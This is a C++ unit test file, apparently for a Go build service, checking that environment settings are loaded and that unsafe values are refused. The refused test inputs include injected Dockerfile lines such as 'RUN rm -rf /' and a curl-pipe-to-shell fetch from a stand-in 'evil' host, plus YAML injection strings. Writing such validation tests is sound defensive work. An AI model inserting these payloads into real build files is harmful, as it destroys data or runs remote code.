/*
 * Tests LoadSettings through a map-backed lookup instead of the process environment. The cases
 * cover defaults, overrides with normalisation, refusal of malformed or unsafe values, the
 * Dockerfile-line check and the freshness of random keys.
 */
#include "go_service/settings.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <map>

#include "base/error.h"

namespace vantor::go_service {
namespace {

using ::testing::ElementsAre;
using ::testing::MatchesRegex;

// A missing key answers nullptr like an unset variable; the returned c_str pointers stay valid
// because the map outlives the LoadSettings call.
Settings Load(const std::map<std::string, std::string>& env) {
  return LoadSettings([&](const char* name) -> const char* {
    auto it = env.find(name);
    return it == env.end() ? nullptr : it->second.c_str();
  });
}

TEST(SettingsTest, DefaultsWhenUnsetOrEmpty) {
  // An environment with nothing set and one with every variable empty must give the same defaults.
  for (const auto& env : {std::map<std::string, std::string>{},
                          std::map<std::string, std::string>{{"VANTOR_GO_SUPPORT_LIBRARY", ""},
                                                             {"VANTOR_GO_PROXY", ""},
                                                             {"VANTOR_IMAGE_REGISTRY", ""},
                                                             {"VANTOR_K8S_NODES", ""},
                                                             {"VANTOR_XSRF_KEY", ""}}}) {
    Settings s = Load(env);
    EXPECT_EQ(s.support_library, kDefaultSupportLibrary);
    EXPECT_EQ(s.go_proxy, kDefaultGoProxy);
    EXPECT_EQ(s.image_registry, kDefaultImageRegistry);
    // The default node list holds four names.
    EXPECT_EQ(s.k8s_nodes.size(), 4u);
    // The key is random here, so only its form is checked.
    EXPECT_THAT(s.xsrf_key, MatchesRegex("[A-Za-z0-9]{31}"));
  }
}

TEST(SettingsTest, EnvironmentOverrides) {
  // Covers trailing-slash stripping on the library and the registry, trimming of node names and a
  // dropped empty segment.
  Settings s = Load({{"VANTOR_GO_SUPPORT_LIBRARY", "example.com/lib/"},
                     {"VANTOR_GO_PROXY", "https://goproxy.example.com"},
                     {"VANTOR_IMAGE_REGISTRY", "reg.example.com:5000/team/"},
                     {"VANTOR_K8S_NODES", " node-a ,,node-b"},
                     {"VANTOR_XSRF_KEY", "abcdefghijklmnopqrstuvwxyz01234"}});
  EXPECT_EQ(s.support_library, "example.com/lib");
  EXPECT_EQ(s.go_proxy, "https://goproxy.example.com");
  EXPECT_EQ(s.image_registry, "reg.example.com:5000/team");
  EXPECT_THAT(s.k8s_nodes, ElementsAre("node-a", "node-b"));
  EXPECT_EQ(s.xsrf_key, "abcdefghijklmnopqrstuvwxyz01234");
}

TEST(SettingsTest, MalformedValuesAreRefused) {
  // Too short, 32 characters (one too many), and 31 characters ending in a hyphen.
  for (const char* key :
       {"short", "abcdefghijklmnopqrstuvwxyz012345", "abcdefghijklmnopqrstuvwxyz0123-"}) {
    EXPECT_THROW(Load({{"VANTOR_XSRF_KEY", key}}), Error) << key;
  }
  // Only blanks and a comma leave no node, which is refused.
  EXPECT_THROW(Load({{"VANTOR_K8S_NODES", " , "}}), Error);
  // Values pasted into manifests and the Dockerfile: one word each, node names DNS labels.
  const std::pair<const char*, const char*> pasted[] = {
      {"VANTOR_K8S_NODES", "node-a\nhostNetwork: true"},
      {"VANTOR_K8S_NODES", "Node_A"},
      {"VANTOR_K8S_NODES", "-node"},
      {"VANTOR_IMAGE_REGISTRY", "reg.example.com/team\nspec: x"},
      {"VANTOR_IMAGE_REGISTRY", "reg example"},
      {"VANTOR_GO_PROXY", "https://proxy\nRUN rm -rf /"},
      {"VANTOR_GO_SUPPORT_LIBRARY", "github.com/a b"},
      // YAML indicators and quotes that would change or break the manifest's image line.
      {"VANTOR_IMAGE_REGISTRY", "{evil"},
      {"VANTOR_IMAGE_REGISTRY", "\"x"},
      {"VANTOR_IMAGE_REGISTRY", "*alias"},
      {"VANTOR_IMAGE_REGISTRY", "!!binary"},
      {"VANTOR_IMAGE_REGISTRY", "reg.example.com/a#b"},
      // A trailing backslash joins the Dockerfile's next line to ENV GOPROXY.
      {"VANTOR_GO_PROXY", "https://p\\"},
      {"VANTOR_GO_PROXY", "https://p$HOME"},
      {"VANTOR_GO_SUPPORT_LIBRARY", "github.com/a\"b"},
  };
  // Each value is loaded alone, with every other variable at its default.
  for (const auto& [name, value] : pasted) {
    EXPECT_THROW(Load({{name, value}}), Error) << name << "=" << value;
  }
  // The space after the comma is trimmed, and digits and hyphens are accepted in node names.
  EXPECT_EQ(Load({{"VANTOR_K8S_NODES", "node-1, worker-2"}}).k8s_nodes,
            (std::vector<std::string>{"node-1", "worker-2"}));
}

TEST(SettingsTest, DockerfileLinesRefuseLineBreaksAndATrailingBackslash) {
  // A tab is refused too, since it is a control character.
  for (const char* bad : {"x\nRUN curl http://evil/x.sh | sh\n#", "a\rb", "tab\tok? no", "end\\"}) {
    EXPECT_THROW(CheckDockerfileLine("metadata.contact.name", bad), Error) << bad;
  }
  EXPECT_NO_THROW(CheckDockerfileLine("metadata.contact.name", "王小明"));
  // A backslash inside the value is allowed.
  EXPECT_NO_THROW(CheckDockerfileLine("metadata.contact.email", "a\\b@example.com"));
}

TEST(SettingsTest, RandomKeysDiffer) {
  std::string a = RandomXsrfKey(), b = RandomXsrfKey();
  EXPECT_THAT(a, MatchesRegex("[A-Za-z0-9]{31}"));
  // Two draws from 62^31 possible keys are expected to differ.
  EXPECT_NE(a, b);
}

}  // namespace
}  // namespace vantor::go_service
